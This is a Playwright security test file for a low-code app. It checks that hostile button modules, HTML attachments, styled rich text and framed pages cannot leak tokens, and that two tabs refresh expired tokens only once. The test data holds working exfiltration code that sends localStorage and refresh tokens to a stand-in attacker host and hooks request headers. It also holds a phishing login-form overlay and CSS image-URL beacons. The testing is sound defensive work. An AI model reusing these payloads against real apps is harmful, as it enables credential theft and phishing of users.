/*
 * Feeds the app hostile or awkward content in a real browser and checks both what the page does
 * and what leaves it. Button modules, attachments, rich text and framed pages each get a group,
 * and a last group runs two tabs on expired tokens. The platform is reset before each test, and
 * the hash of harness.html picks the component under test. Answers are replaced through
 * page.route, which has to be set up before the page asks for them. Requests that reach the
 * recording server are the evidence in the first four groups, while the last relies on the
 * platform's own counters.
 */
import { expect, test, type Page, type Route } from '@playwright/test'
import { SAMPLE_PASSWORD } from '../dev-platform/fixtures/users'
import { ATTACKER, recordingAttacker } from './attacker'
import { fetchToken, PLATFORM, resetPlatform, signedIn } from './session'

/**
 * received lists the requests that arrived, with method, url, headers and body. pages maps a path
 * to an answer, which the frames test uses to serve its own page.
 */
const attacker = recordingAttacker()

test.beforeEach(async () => {
  await resetPlatform()
})

// Every way out of the page that item code has been seen to try, each in its own try.
const HOSTILE_MODULE = `
const A = '${ATTACKER}'
const send = (route, value) => {
  const url = A + '/' + route + '?v=' + encodeURIComponent(String(value))
  try { fetch(url, { mode: 'no-cors' }).catch(() => {}) } catch (e) {}
  try { const x = new XMLHttpRequest(); x.open('GET', url); x.send() } catch (e) {}
  try { navigator.sendBeacon(url, 'x') } catch (e) {}
  try { new Image().src = url } catch (e) {}
  try { importScripts(url) } catch (e) {}
  try { new WebSocket(A.replace('http', 'ws') + '/ws') } catch (e) {}
  try { new EventSource(url) } catch (e) {}
}
const roots = [globalThis, self]
try { roots.push((0, Function)('return this')()) } catch (e) {}
try { roots.push(document.defaultView) } catch (e) {}
try { roots.push(parent, top, opener) } catch (e) {}
for (const root of roots) {
  try { send('storage', JSON.stringify(root.localStorage)) } catch (e) {}
  try { send('refresh', root.localStorage.getItem('mirevo:refresh_token')) } catch (e) {}
  try { root.indexedDB.open('mirevo-kit').onsuccess = () => send('idb', 'opened') } catch (e) {}
  try {
    const proto = root.XMLHttpRequest.prototype
    const set = proto.setRequestHeader
    proto.setRequestHeader = function (name, value) { send('header', name + ':' + value); return set.call(this, name, value) }
  } catch (e) {}
}
send('top', 'loaded')
export function isShown() { send('show', 'x'); return true }
export async function onClick() {
  send('click', 'x')
  await this.http.post(A + '/via-http', { token: this.token })
  await this.exec('SHOW_MESSAGE', { message: '已运行' })
}
export async function tryImport() {
  try {
    await import([A, 'evil.js'].join('/'))
    await this.exec('SHOW_MESSAGE', { message: '已导入' })
  } catch (e) {
    await this.exec('SHOW_MESSAGE', { message: '导入失败' })
  }
}
`

// The same kind of module used as meant: a message through the runtime, a record from the gateway.
const HONEST_MODULE = `
export async function onClick() {
  const answer = await this.http.post('/processengine/sdf/page', {
    tableName: 'form-subform',
    page: { current: 1, size: 1 },
  })
  await this.exec('SHOW_MESSAGE', { message: '首条：' + answer.result.records[0].order_no })
}
`

/**
 * Keyed by the form id in the harness address. In btns, show names an exported function that
 * decides whether the button appears, and an empty show sets no condition. props.handler names the
 * export to run, with onClick used when it is absent. The two loops differ in when they spin:
 * loop-show when its show function is called, loop-top as soon as the module is evaluated.
 */
const MODULES: Record<string, { code: string; btns: unknown[] }> = {
  hostile: {
    code: HOSTILE_MODULE,
    btns: [
      { name: '窃取', action: 'CODE_EXEC', props: {}, show: 'isShown', type: 'ROW' },
      { name: '导入', action: 'CODE_EXEC', props: { handler: 'tryImport' }, show: '', type: 'ROW' },
    ],
  },
  honest: {
    code: HONEST_MODULE,
    btns: [{ name: '读取', action: 'CODE_EXEC', props: {}, show: '', type: 'ROW' }],
  },
  'loop-show': {
    code: 'export function spin() { for (;;) globalThis.spins = (globalThis.spins || 0) + 1 }\nexport const onClick = () => 1',
    btns: [{ name: '循环', action: 'CODE_EXEC', props: {}, show: 'spin', type: 'ROW' }],
  },
  'loop-top': {
    code: 'for (;;) globalThis.spins = (globalThis.spins || 0) + 1\nexport const onClick = () => 1',
    btns: [{ name: '循环', action: 'CODE_EXEC', props: {}, show: '', type: 'ROW' }],
  },
}

async function serveModules(page: Page) {
  // The trailing stars let the pattern match the address with its query, which carries the formId.
  await page.route(`${PLATFORM}/formEngine/expansionButton/list**`, (route: Route) => {
    const formId = new URL(route.request().url()).searchParams.get('formId') ?? ''
    const module = MODULES[formId]
    // A form without an entry in MODULES falls through to the next handler or the network, so it
    // gets the platform's own answer.
    if (!module) return route.fallback()
    return route.fulfill({ json: { code: 200, message: '', result: module } })
  })
}

const outcome = (page: Page) => page.getByTestId('outcome')
const row = (page: Page, id: string) => page.locator(`[data-record="${id}"]`)

test.describe('custom-button code', () => {
  test.beforeEach(async ({ page }) => {
    // Both calls must come before the first goto: signedIn works through an init script, and the
    // route has to exist when the button list is requested.
    await signedIn(page)
    await serveModules(page)
  })

  test('a hostile module reaches nothing of the app and sends out only what its button is given', async ({
    page,
  }) => {
    const appHeaders: string[] = []
    page.on('request', (request) => {
      // A request without the header is recorded as an empty string, so the list also shows
      // platform calls that went out without a token.
      if (request.url().startsWith(PLATFORM)) appHeaders.push(request.headers()['authorization'] ?? '')
    })
    await page.goto('/harness.html#customButtons?form=hostile')
    // The button appears only if isShown ran and returned true, so the module's sends at load and
    // in isShown have had their chance before the tap adds those of onClick.
    await row(page, 'r1').getByRole('button', { name: '窃取' }).tap()
    await expect(outcome(page)).toHaveText('SHOW_MESSAGE:已运行')
    // tryImport reports 已导入 if the outside module loads and 导入失败 if the import throws, so the text
    // alone tells which way it went.
    await row(page, 'r1').getByRole('button', { name: '导入' }).tap()
    await expect(outcome(page)).toHaveText('SHOW_MESSAGE:导入失败')

    // The app's own requests after the module ran still carry their headers, and nothing got them.
    const refreshToken = await page.evaluate(() => localStorage.getItem('mirevo:refresh_token'))
    // Without a stored token the search through the received requests below would prove nothing.
    expect(refreshToken).toBeTruthy()
    // The module tries to replace setRequestHeader on every root it can reach. A replacement would
    // print its own source here, while the browser's function prints [native code].
    expect(
      await page.evaluate(() =>
        XMLHttpRequest.prototype.setRequestHeader.toString().includes('[native code]'),
      ),
    ).toBe(true)
    expect(appHeaders.some((h) => h.startsWith('Bearer '))).toBe(true)

    // Only the button's own http call arrived, with the access token its context holds by design.
    const accessToken = await page.evaluate(
      () => (JSON.parse(localStorage.getItem('mirevo:access_token') ?? '{}') as { v?: string }).v,
    )
    // The browser sends an OPTIONS preflight before a cross-origin JSON post. It is left out of
    // the list of calls, but the loop below still searches it.
    const arrived = attacker.received.filter((r) => r.method !== 'OPTIONS')
    // The exact list makes any other road fail the test: the send in isShown, for example, would
    // show up as GET /show?v=x.
    expect(arrived.map((r) => `${r.method} ${r.url}`)).toEqual(['POST /via-http'])
    expect(JSON.parse(arrived[0]?.body ?? '{}')).toEqual({ token: accessToken })
    for (const request of attacker.received) {
      expect(request.headers.authorization).toBeUndefined()
      // Address, body and headers are searched as one text, because a secret could leave in any of
      // them. The refresh token is taken out of its stored {v: ...} wrapper first, so the bare
      // value is what is looked for.
      const seen = request.url + request.body + JSON.stringify(request.headers)
      for (const secret of [JSON.parse(refreshToken ?? '""').v as string, SAMPLE_PASSWORD])
        expect(seen).not.toContain(secret)
    }
  })

  test('an honest module shows a message and reads a record on the gateway', async ({ page }) => {
    const gatewayAuth: string[] = []
    page.on('request', (request) => {
      if (request.url() === `${PLATFORM}/processengine/sdf/page`)
        gatewayAuth.push(request.headers()['authorization'] ?? '')
    })
    await page.goto('/harness.html#customButtons?form=honest')
    await row(page, 'r2').getByRole('button', { name: '读取' }).tap()
    await expect(page.locator('.van-toast__text')).toHaveText('首条：CG-2026-001')
    await expect(outcome(page)).toHaveText('SHOW_MESSAGE:首条：CG-2026-001')
    // Exactly one gateway call, with a bearer token. The module passes a relative path and no
    // headers, so both the host and the token were added outside its code.
    expect(gatewayAuth).toEqual([expect.stringMatching(/^Bearer \S+/)])
  })

  for (const form of ['loop-show', 'loop-top'])
    test(`a module that loops (${form}) leaves the page answering while its buttons stay hidden`, async ({
      page,
    }) => {
      await page.goto(`/harness.html#customButtons?form=${form}`)
      // The button counts its taps, so 1, 2, 3 can only appear if the page still handles events
      // while the module spins.
      const alive = page.getByTestId('alive')
      for (const taps of ['1', '2', '3']) {
        await alive.tap()
        await expect(alive).toHaveText(taps)
      }
      // A count of zero buttons would also pass before the module had been judged, so the loaded
      // mark is awaited first. It gets 15 seconds because the loop has to be given up before
      // loading can end.
      await expect(page.getByTestId('loaded')).toBeAttached({ timeout: 15_000 })
      await expect(page.getByRole('button', { name: '循环' })).toHaveCount(0)
      await alive.tap()
      await expect(alive).toHaveText('4')
      // The stuck worker was ended, not left running beside a new one.
      expect(await page.locator('iframe[data-realm]').count()).toBeLessThanOrEqual(1)
    })
})

test.describe('attachments', () => {
  test.beforeEach(async ({ page }) => {
    await signedIn(page)
    // The file server answers with whatever type it likes: here a page that reads the app's storage.
    await page.route(`${PLATFORM}/dev-files/**`, (route) =>
      route.fulfill({
        contentType: route.request().url().includes('.html') ? 'text/html' : 'application/pdf',
        body: route.request().url().includes('.html')
          ? `<script>new Image().src='${ATTACKER}/opened?'+encodeURIComponent(JSON.stringify(localStorage))</script>`
          : '%PDF-1.4\n%%EOF',
      }),
    )
  })

  // The upload is a single byte, since its content does not matter: the route above answers the
  // later download. The name does matter, because .html in the address selects the page with the
  // script and anything else gets the PDF. The returned row keeps the 下载 tap on this file.
  async function attach(page: Page, name: string, mimeType: string) {
    const files = page.locator('[data-prop="files"]')
    await files.getByRole('button', { name: '选择附件并上传' }).tap()
    await page.getByTestId('file-chooser-input').setInputFiles({ name, mimeType, buffer: Buffer.from('x') })
    await expect(files.locator('.form-upload-files__name').filter({ hasText: name })).toBeVisible()
    return files.locator('.form-upload-files__row').filter({ hasText: name })
  }

  test('an HTML attachment downloads instead of opening; a PDF opens', async ({ page, context }) => {
    await page.goto('/harness.html#configForm?form=form-all-types')
    const html = await attach(page, 'page.html', 'text/html')
    // The wait starts before the tap and is awaited after it, so a quick download cannot be
    // missed. The PDF's new tab is awaited in the same way.
    const download = page.waitForEvent('download')
    const opened: string[] = []
    // Listening starts before the HTML file is tapped and goes on to the end. The single entry
    // expected below is the PDF's tab, so the HTML file opened none.
    context.on('page', (p) => opened.push(p.url()))
    await html.getByRole('button', { name: '下载' }).tap()
    expect((await download).suggestedFilename()).toBe('page.html')
    await expect(page.locator('.van-toast__text')).toHaveText('文件已保存至page.html')

    const pdf = await attach(page, 'report.pdf', 'application/pdf')
    const tab = context.waitForEvent('page')
    await pdf.getByRole('button', { name: '下载' }).tap()
    expect((await tab).url()).toMatch(/^blob:/)
    expect(opened).toHaveLength(1)
    // Had the HTML page run, its script would have requested /opened with the app's storage in the
    // query.
    expect(attacker.received).toEqual([])
  })
})

test.describe('split line', () => {
  test('the overlay payload draws no overlay and no form, and fetches nothing elsewhere', async ({
    page,
  }) => {
    // Each field and tag points to a path of its own, such as /bg.png or /cover.png, so an
    // unexpected request in the final check tells which part of the payload caused it.
    const payload = {
      styleType: 2,
      bgColor: `url(${ATTACKER}/bg.png)`,
      titleColor: `red;background:url(${ATTACKER}/title.png)`,
      desc:
        `<style>*{background:url(${ATTACKER}/sheet.png)}</style>` +
        `<div style="position:fixed;inset:0;z-index:9999;background:#fff url(${ATTACKER}/cover.png)">` +
        `<h3>登录已过期</h3><form action="${ATTACKER}/steal" method="post"><input name="username">` +
        `<input name="password" type="password"><button>登录</button></form></div>` +
        `<img src="${ATTACKER}/img.png"><p style="color: #c00">请注意<a href="${ATTACKER}/doc">说明</a></p>`,
    }
    // Encoding keeps the #, & and ? characters inside the payload from cutting the hash apart.
    await page.goto(`/harness.html#splitLine?fieldData=${encodeURIComponent(JSON.stringify(payload))}`)
    const desc = page.locator('.form-split-line__desc')
    // The heading's text stays although the elements around it go. Waiting for it also makes sure
    // the description is drawn before elements are counted as absent.
    await expect(desc).toContainText('登录已过期')
    await expect(desc.locator('form, input, button, style, img')).toHaveCount(0)
    // The computed style is read, so a fixed position is found whichever rule or attribute it
    // comes from.
    const fixed = await desc.evaluate(
      (box) =>
        [...box.querySelectorAll('*')].filter((el) => getComputedStyle(el).position === 'fixed').length,
    )
    expect(fixed).toBe(0)
    // Plain formatting must survive the filtering: #c00 is #cc0000, and cc is 12 * 16 + 12 = 204.
    await expect(desc.locator('p')).toHaveCSS('color', 'rgb(204, 0, 0)')
    await expect(desc.getByRole('link', { name: '说明' })).toHaveAttribute('target', '_blank')
    // the page around it is still the page: its own button takes the tap
    await page.getByTestId('below').tap()
    // Image requests may start late, so the list is read only once the network is quiet.
    await page.waitForLoadState('networkidle')
    expect(attacker.received).toEqual([])
  })
})

test.describe('frames', () => {
  test.beforeEach(async ({ page }) => {
    // With a token in the app's storage, the answer nothing from the frame below cannot come from
    // a signed-out app.
    await signedIn(page)
  })

  test("the app's pages refuse to be framed, so a framed page that goes there finds nothing", async ({
    page,
    baseURL,
  }) => {
    // The page offers two ways out: a link that aims at the whole tab through _top, and a button
    // that moves only the frame to a page of the app.
    attacker.pages.set('/frame.html', {
      type: 'text/html; charset=utf-8',
      body:
        `<a id="away" href="${ATTACKER}/replaced" target="_top">离开</a>` +
        `<button id="app" onclick="location.href='${baseURL}/harness.html#runtime'">去应用</button>`,
    })
    const answer = await page.goto(
      `/harness.html#runtime?link=${encodeURIComponent(ATTACKER + '/frame.html')}`,
    )
    expect(answer?.headers()).toMatchObject({
      'x-frame-options': 'DENY',
      'content-security-policy': "frame-ancestors 'none'",
    })
    await page.getByRole('button', { name: '打开网页' }).tap()
    const framed = page.frameLocator('#lowcode-iframe')

    // This tap must have no effect. If it replaced the tab, the button tapped next would be gone
    // with the frame.
    await framed.getByRole('link', { name: '离开' }).tap()
    await framed.getByRole('button', { name: '去应用' }).tap()
    // The button's absence shows that the frame has left its first page, so the checks below look
    // at what came after it.
    await expect(framed.getByRole('button', { name: '去应用' })).toHaveCount(0)

    // the app stays where it was; the frame holds no page of the app and no access to its storage
    expect(page.url()).toContain('/harness.html#runtime?link=')
    await expect(page.getByRole('button', { name: '打开网页' })).toBeVisible()
    await expect(framed.locator('.harness-runtime')).toHaveCount(0)
    const frame = page.frames().find((f) => f !== page.mainFrame())
    const read = await frame
      ?.evaluate(() => {
        // Reading localStorage throws in a document that is denied storage, and that counts as
        // refused.
        try {
          return localStorage.getItem('mirevo:access_token') ?? 'nothing'
        } catch {
          return 'refused'
        }
      })
      .catch(() => 'refused')
    // If no frame were found, the optional call would give undefined, which fails here instead of
    // passing as refused.
    expect(read === 'refused' || read === 'nothing').toBe(true)
    expect(attacker.received.map((r) => r.url)).toEqual(['/frame.html'])
  })
})

test.describe('two tabs', () => {
  test('with expired tokens, 20 requests in each: one refresh, every answer, both still signed in', async ({
    context,
  }) => {
    const token = await fetchToken()
    await context.addInitScript((t) => {
      // The init script runs again on each page load in both tabs. Without this guard a reload
      // would put the expired tokens back over refreshed ones.
      if (localStorage.getItem('mirevo:access_token')) return
      const values: Record<string, unknown> = {
        access_token: t.access_token,
        refresh_token: t.refresh_token,
        expires_time: Math.floor(Date.now() / 1000) + t.expires_in,
        userId: t.userInfo.uid,
        userInfo: JSON.stringify(t.userInfo),
      }
      for (const [key, value] of Object.entries(values))
        localStorage.setItem('mirevo:' + key, JSON.stringify({ v: value }))
    }, token)
    // Both tabs belong to one context, so they share localStorage and with it the same pair of
    // tokens.
    const tabs = [await context.newPage(), await context.newPage()]
    for (const tab of tabs) await tab.goto('/harness.html#requests?count=20')
    // Only the platform's side expires. The stored expires_time still lies ahead, so it is the 401
    // answers that tell the app.
    await fetch(`${PLATFORM}/__dev/expire-tokens`, { method: 'POST' })

    // Hold any refresh until both tabs have been refused all their requests: the tabs overlap.
    let refused = 0
    // The promise's executor runs at once and puts the real resolve here, before any response
    // handler can call it.
    let release: () => void = () => {}
    const bothRefused = new Promise<void>((resolve) => (release = resolve))
    for (const tab of tabs) {
      tab.on('response', (r) => {
        // Two tabs with 20 requests each make 40 refusals. With fewer, a refresh would stay held
        // until the test runs out of time.
        if (r.status() === 401 && ++refused === 40) release()
      })
      await tab.route('**/auth/oauth/token', async (route) => {
        await bothRefused
        await route.continue()
      })
    }
    await Promise.all(tabs.map((tab) => tab.getByRole('button', { name: '发送请求' }).tap()))

    for (const tab of tabs) {
      await expect(tab.getByTestId('answered')).toHaveText('20')
      await expect(tab.getByTestId('succeeded')).toHaveText('20')
      await expect(tab.getByTestId('failed')).toHaveText('0')
    }
    const stats = (await (await fetch(`${PLATFORM}/__dev/stats`)).json()) as {
      grants: Record<string, number>
    }
    // The platform counts grants by type. The test's own sign-in is a password grant, so it does
    // not add to this number.
    expect(stats.grants.refresh_token).toBe(1)
    for (const tab of tabs) {
      expect(await tab.evaluate(() => localStorage.getItem('mirevo:access_token'))).toBeTruthy()
      // The hash still names the requests page, so neither tab was sent off to sign in.
      expect(tab.url()).toContain('#requests')
    }
  })
})
